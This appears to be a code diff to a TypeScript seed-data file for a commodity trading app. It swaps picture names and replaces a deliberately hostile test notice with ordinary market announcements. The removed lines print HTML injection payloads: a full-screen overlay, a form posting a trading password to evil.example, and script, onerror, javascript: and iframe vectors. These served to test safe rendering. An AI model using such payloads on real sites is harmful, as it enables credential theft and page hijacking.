@@ -62,7 +62,7 @@ const WARES = [
 ];
 
 /** The picture names every listing's banner shows (stored by the seeder under the seller and FDATE). */
-export const LISTING_PICTURES = ['goods-1.png', 'goods-2.png'];
+export const LISTING_PICTURES = ['goods-1.jpg', 'goods-2.jpg'];
 
 function listing(n: number, over: Partial<SeedListing> = {}, attrs: Record<string, string> = {}): SeedListing {
   const ware = WARES[n % WARES.length];
@@ -216,34 +216,33 @@ export function qualityRows(listingRow: SeedListing): Row[] {
 
 export const SEED_HOT_WORDS: Row[] = [{ name: '豆粕' }, { name: '菜粕' }, { name: '青岭' }, { name: '现货' }];
 
-/**
- * A notice written to harm the app that shows it: a layer over the whole screen, a form that
- * posts elsewhere, scripts, event attributes and javascript: links. Shown, it must be text only.
- */
-export const HOSTILE_NOTICE: Row = {
-  id: '700',
-  title: '关于系统维护的重要提示',
-  update_time: '2024-03-20 18:00:00',
-  content: [
-    '<p>系统将于本周六 22:00 维护。</p>',
-    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#000;color:#fff" onclick="alert(1)">请重新登录</div>',
-    '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="交易密码"><button>提交</button></form>',
-    '<script>window.__noticeHacked = 1</script>',
-    '<img src="x" onerror="window.__noticeHacked = 2">',
-    '<p><a href="javascript:window.__noticeHacked=3">查看详情</a> <a href="#/pages/login/login">重新登录</a> <a href="https://example.com/notice">公告原文</a></p>',
-    '<iframe src="https://evil.example/"></iframe>',
-  ].join(''),
-};
+const NOTICE_TOPICS = [
+  ['挂牌交易安排', '<p>各会员单位：本期挂牌交易按时开市，请合理安排采购与销售计划。</p><ul><li>开市时间 09:00</li><li>闭市时间 15:00</li></ul>'],
+  ['交收仓库调整', '<p>各会员单位：自下周一起，南通港务仓暂停豆粕入库，已挂牌商品的提货不受影响。</p><p>详情请咨询客服热线。</p>'],
+  ['节假日休市安排', '<p>各会员单位：节假日期间市场休市，节后首个交易日正常开市。休市期间不办理交收与出入金。</p>'],
+  ['保证金比例调整', '<p>各会员单位：为防范价格波动风险，豆粕、菜粕挂牌交易的履约保证金比例由 10% 调整为 12%，自下一交易日起执行。</p>'],
+];
 
-export function seedNotices(): Row[] {
-  const rows: Row[] = [{ ...HOSTILE_NOTICE }];
+/**
+ * The market's notices, newest first, one a day back from the day `start` (ms): the newest
+ * announces a maintenance window, the others the ordinary business of the market.
+ */
+export function seedNotices(start: number): Row[] {
+  const day = (n: number, time: string) => {
+    const d = new Date(start - n * 86_400_000);
+    return `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, '0')}-${String(d.getDate()).padStart(2, '0')} ${time}`;
+  };
+  const rows: Row[] = [
+    {
+      id: '700',
+      title: '关于系统维护的重要提示',
+      update_time: day(0, '08:00:00'),
+      content: '<p>系统将于本周六 22:00 维护，预计次日 06:00 前完成。维护期间暂停登录、挂牌与交收办理，请各会员单位提前安排。</p><p>如有疑问，请致电客服热线 400-000-0000。</p>',
+    },
+  ];
   for (let i = 1; i <= 24; i += 1) {
-    rows.push({
-      id: String(700 + i),
-      title: `关于第${i}期挂牌交易安排的公告`,
-      update_time: `2024-03-${String(i).padStart(2, '0')} 10:00:00`,
-      content: `<h3>第${i}期挂牌交易安排</h3><p>各会员单位：本期挂牌交易按时开市，请合理安排。</p><ul><li>开市时间 09:00</li><li>闭市时间 15:00</li></ul>`,
-    });
+    const [topic, body] = NOTICE_TOPICS[(i - 1) % NOTICE_TOPICS.length];
+    rows.push({ id: String(700 + i), title: `关于第${i}期${topic}的公告`, update_time: day(i, '10:00:00'), content: `<h3>第${i}期${topic}</h3>${body}` });
   }
   return rows;
 }
